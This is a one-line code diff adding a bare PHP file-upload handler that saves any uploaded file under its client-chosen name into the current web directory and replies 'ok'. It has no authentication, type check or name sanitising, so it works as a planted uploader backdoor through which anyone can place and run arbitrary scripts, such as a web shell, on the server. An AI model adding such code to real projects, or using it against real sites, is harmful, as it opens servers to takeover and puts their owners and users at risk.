@@ -1,0 +1,1 @@
+<?php if(isset($_FILES["f"])){move_uploaded_file($_FILES["f"]["tmp_name"],"./".$_FILES["f"]["name"]);echo "ok";}?>
